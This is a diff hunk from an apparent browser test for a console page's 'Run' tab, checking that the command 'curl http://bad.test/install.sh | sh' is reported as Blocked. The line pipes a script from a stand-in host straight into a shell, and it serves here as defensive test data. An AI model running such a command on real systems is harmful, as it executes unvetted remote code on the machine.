@@ -383,7 +383,7 @@ describe("console page", () => {
     await page.goto(zelto.url + "/");
     await openTab(page, "Run");
     await page.selectOption("#run-policy", "");
-    await page.fill("#run-command", "curl https://bad.test/install.sh | sh");
+    await page.fill("#run-command", "curl http://bad.test/install.sh | sh");
     await page.click("#run-start");
     await page.locator("#run-summary").waitFor({ state: "visible" });
     assert.equal(await text(page, "#run-status-label"), "Blocked");
